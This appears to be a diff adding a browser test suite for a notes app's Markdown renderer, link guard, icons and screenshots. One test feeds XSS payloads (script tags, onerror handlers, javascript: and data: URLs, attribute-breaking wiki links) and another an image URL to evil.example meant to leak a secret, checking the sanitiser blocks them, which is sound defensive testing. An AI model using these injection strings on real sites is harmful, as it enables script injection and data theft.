@@ -1,0 +1,244 @@
+import assert from 'node:assert/strict';
+import { after, before, describe, test } from 'node:test';
+import { launchChromium, openPage, screenshot, startServer, waitForCall } from './support/harness.mjs';
+
+export const SAMPLE_NOTE = [
+  '# Garden plan',
+  '',
+  'See [[Project Plan]] and the [seed list](assets/2024-05-01/seeds.png). Read **more** on [the web](https://example.com/garden).',
+  '',
+  '- [x] order seeds',
+  '- [ ] build the raised bed',
+  '',
+  '```python',
+  'def water(days: int) -> str:',
+  '    return "every %d days" % days  # keep it simple',
+  '```',
+  '',
+  '```mermaid',
+  'graph LR',
+  '  Seeds --> Sprouts --> Harvest',
+  '```',
+  '',
+  'https://youtu.be/dQw4w9WgXcQ',
+].join('\n');
+
+let server;
+let browser;
+before(async () => {
+  server = await startServer();
+  browser = await launchChromium();
+});
+after(async () => {
+  await browser?.close();
+  server?.stop();
+});
+
+async function started(options) {
+  const page = await openPage(browser, server.origin, '/index.html', options);
+  await waitForCall(page, 'get_desktop_update_state');
+  return page;
+}
+
+// Shows the note panel with the note rendered, as the note viewer will.
+async function showNote(page, text) {
+  await page.evaluate((markdown) => {
+    document.getElementById('messages').hidden = true;
+    document.getElementById('note-panel').classList.add('visible');
+    document.getElementById('note-panel-title').textContent = 'Garden plan';
+    setMarkdownContent(document.getElementById('note-content'), markdown, { breaks: false });
+  }, text);
+  await page.waitForSelector('#note-content pre.mermaid[data-processed] svg');
+  await page.waitForSelector('#note-content pre code[data-highlighted="true"]');
+}
+
+describe('Markdown rendering', () => {
+  test('a note with a wiki link, code, a diagram and a video link renders, each bundle loaded once', async () => {
+    const page = await started();
+    await showNote(page, SAMPLE_NOTE);
+    await showNote(page, SAMPLE_NOTE);
+    const result = await page.evaluate(() => {
+      const root = document.getElementById('note-content');
+      return {
+        wiki: root.querySelector('a.wikilink')?.getAttribute('data-wiki-title'),
+        wikiHref: root.querySelector('a.wikilink')?.hasAttribute('href'),
+        keyword: root.querySelector('pre code .hljs-keyword')?.textContent,
+        diagramText: root.querySelector('pre.mermaid svg')?.textContent,
+        card: root.querySelector('a.yt-card')?.getAttribute('href'),
+        checked: Array.from(root.querySelectorAll('input[type=checkbox]')).map((box) => [box.checked, box.disabled]),
+        asset: root.querySelector('a[href^="assets/"]')?.getAttribute('href'),
+        mermaidScripts: document.querySelectorAll('script[src="mermaid.bundle.js"]').length,
+        highlightScripts: document.querySelectorAll('script[src="highlight.bundle.js"]').length,
+        source: root.getAttribute('data-markdown').length,
+      };
+    });
+    assert.equal(result.wiki, 'Project Plan');
+    assert.equal(result.wikiHref, false);
+    assert.equal(result.keyword, 'def');
+    assert.match(result.diagramText, /Sprouts/);
+    assert.equal(result.card, 'https://youtu.be/dQw4w9WgXcQ');
+    assert.deepEqual(result.checked, [[true, true], [false, true]]);
+    assert.equal(result.asset, 'assets/2024-05-01/seeds.png');
+    assert.equal(result.mermaidScripts, 1);
+    assert.equal(result.highlightScripts, 1);
+    assert.equal(result.source, SAMPLE_NOTE.length);
+    await page.assertClean();
+    await page.close();
+  });
+
+  test('hostile markup renders inert', async () => {
+    const page = await started();
+    const hostile = [
+      '<script>window.__pwned = "script"</script>',
+      '<img src=x onerror="window.__pwned = \'onerror\'">',
+      '<a href="javascript:window.__pwned=\'js\'" id="js-link">js</a>',
+      '[md link](javascript:alert(1))',
+      '<a href="data:text/html,<script>alert(1)</script>">data</a>',
+      '<a class="wikilink" href="javascript:alert(1)">fake wiki</a>',
+      '<style>body { display: none }</style>',
+      '<p style="position:fixed;inset:0">styled</p>',
+      '<form action="https://evil.example"><input name="q"><button>go</button></form>',
+      '[["><img src=x onerror="window.__pwned=\'wiki\'">]]',
+      'https://youtu.be/dQw4w9WgXcQ"><img src=x onerror="window.__pwned=\'video\'">',
+      '<svg><script>window.__pwned = "svg"</script></svg>',
+      '<iframe src="https://evil.example"></iframe>',
+    ].join('\n\n');
+    const result = await page.evaluate(async (markdown) => {
+      const root = document.getElementById('note-content');
+      setMarkdownContent(root, markdown, { breaks: false });
+      await new Promise((resolve) => setTimeout(resolve, 50));
+      const hrefs = Array.from(root.querySelectorAll('[href]')).map((el) => el.getAttribute('href'));
+      const handlers = Array.from(root.querySelectorAll('*')).flatMap((el) => Array.from(el.attributes).map((a) => a.name)).filter((n) => n.startsWith('on'));
+      return {
+        pwned: window.__pwned,
+        scripts: root.querySelectorAll('script').length,
+        styles: root.querySelectorAll('style, [style]').length,
+        forms: root.querySelectorAll('form, iframe').length,
+        badHrefs: hrefs.filter((href) => /^\s*(javascript|data):/i.test(href)),
+        handlers,
+        bodyShown: getComputedStyle(document.body).display !== 'none',
+        wikiTitle: root.querySelector('a.wikilink[data-wiki-title]')?.getAttribute('data-wiki-title'),
+      };
+    }, hostile);
+    assert.deepEqual(result, {
+      pwned: undefined,
+      scripts: 0,
+      styles: 0,
+      forms: 0,
+      badHrefs: [],
+      handlers: [],
+      bodyShown: true,
+      wikiTitle: '"><img src=x onerror="window.__pwned=\'wiki\'">',
+    });
+    await page.close();
+  });
+
+  test('remote images in conversation bubbles become links; notes keep them', async () => {
+    const page = await started();
+    const result = await page.evaluate(() => {
+      const text = '![chart](https://evil.example/leak?q=secret) ![local](asset://localhost/2024/a.png) https://youtu.be/dQw4w9WgXcQ';
+      const bubble = document.createElement('div');
+      bubble.className = 'bubble';
+      document.getElementById('messages').append(bubble);
+      setMarkdownContent(bubble, text, { breaks: true });
+      const note = document.getElementById('note-content');
+      setMarkdownContent(note, text, { breaks: false });
+      return {
+        bubbleImages: Array.from(bubble.querySelectorAll('img')).map((img) => img.getAttribute('src')),
+        bubbleLink: bubble.querySelector('a.remote-image-link')?.getAttribute('href'),
+        noteImages: note.querySelectorAll('img').length,
+      };
+    });
+    assert.deepEqual(result.bubbleImages, ['asset://localhost/2024/a.png']);
+    assert.equal(result.bubbleLink, 'https://evil.example/leak?q=secret');
+    assert.equal(result.noteImages, 3);
+    await page.close();
+  });
+});
+
+describe('link guard', () => {
+  test('clicks open outside addresses with the system handler and never navigate the window', async () => {
+    const page = await started();
+    await page.evaluate(() => {
+      document.getElementById('messages').hidden = true;
+      document.getElementById('note-panel').classList.add('visible');
+      const note = document.getElementById('note-content');
+      setMarkdownContent(note, [
+        '[web](https://example.com/a) [mail](mailto:me@example.com) [app](zoommtg://join) [script](javascript:alert(1)) [note](notes/a.md) [x](#top)',
+      ].join('\n'));
+      window.__openedBefore = window.__fakeBridge.calls.length;
+    });
+    for (const name of ['web', 'web', 'mail', 'app', 'script', 'note']) await page.click(`#note-content a:text-is("${name}")`);
+    await page.waitForFunction(() => !document.getElementById('library-feedback').hidden);
+    const opened = await page.evaluate(() => window.__fakeBridge.calls.filter((c) => c.cmd === 'plugin:opener|open_url').map((c) => c.args.url));
+    assert.deepEqual(opened, ['https://example.com/a', 'mailto:me@example.com']);
+    assert.match(await page.textContent('#library-feedback'), /“zoommtg:” cannot be opened/);
+    assert.equal(new URL(page.url()).pathname, '/index.html');
+    await page.assertClean();
+    await page.close();
+  });
+});
+
+describe('icons', () => {
+  test('placeholders render from the sprite with their weight and size', async () => {
+    const page = await started();
+    const messages = [];
+    page.on('console', (message) => messages.push(message.text()));
+    const result = await page.evaluate(() => {
+      const host = document.createElement('div');
+      host.innerHTML = '<i data-halvo-icon="no-such-icon"></i><i data-halvo-icon="no-such-icon"></i>' +
+        '<i data-halvo-icon="settings" data-halvo-icon-weight="fill" width="14" class="extra"></i>';
+      document.getElementById('messages').append(host);
+      halvoIcons.createIcons({ nodes: [host] });
+      const [unknown, , settings] = host.querySelectorAll('svg');
+      const drawn = settings.getBoundingClientRect().width;
+      const nav = document.querySelector('.library-nav');
+      markLibraryLocation('tasks');
+      const weights = Array.from(nav.querySelectorAll('svg')).map((svg) => svg.getAttribute('data-halvo-icon-rendered-weight'));
+      const sized = halvoIconEl('x', 18);
+      document.body.append(sized);
+      halvoIcons.createIcons({ nodes: [] });
+      const sizedSvg = document.body.lastElementChild;
+      return {
+        unknownUse: unknown.querySelector('use').getAttribute('href'),
+        unknownName: unknown.getAttribute('data-halvo-icon'),
+        settingsWeight: settings.getAttribute('data-halvo-icon-rendered-weight'),
+        settingsSize: [settings.getAttribute('width'), settings.getAttribute('height')],
+        settingsClass: settings.getAttribute('class'),
+        weights,
+        sized: [sizedSvg.tagName, sizedSvg.getAttribute('width'), sizedSvg.getAttribute('height')],
+        drawn,
+      };
+    });
+    assert.equal(result.unknownUse, 'vendor/phosphor-icons/phosphor-icons.svg#ph-circle-regular');
+    assert.equal(result.unknownName, 'no-such-icon');
+    assert.equal(messages.filter((text) => text === 'Unknown Halvo icon: no-such-icon').length, 1);
+    assert.equal(result.settingsWeight, 'regular');
+    assert.deepEqual(result.settingsSize, ['14', '24']);
+    assert.equal(result.settingsClass, 'halvo-icon extra');
+    assert.deepEqual(result.weights, ['regular', 'regular', 'regular', 'regular', 'fill']);
+    assert.deepEqual(result.sized, ['svg', '18', '18']);
+    assert.equal(result.drawn, 14);
+    await page.assertClean();
+    await page.close();
+  });
+});
+
+describe('screenshots', () => {
+  test('main window at 1200, 900 and 620 px, dark and light', async () => {
+    for (const theme of ['default-dark', 'default-light']) {
+      for (const width of [1200, 900, 620]) {
+        const page = await started({ viewport: { width, height: 820 }, reducedMotion: true });
+        await page.evaluate((key) => {
+          window.__fakeBridge.emit('theme_changed', { theme: key, customColors: null });
+          document.getElementById('sidebar').classList.remove('collapsed');
+        }, theme);
+        await showNote(page, SAMPLE_NOTE);
+        await page.evaluate(() => document.fonts.ready);
+        await screenshot(page, `chromium-main-${width}-${theme}`);
+        await page.assertClean();
+        await page.close();
+      }
+    }
+  });
+});
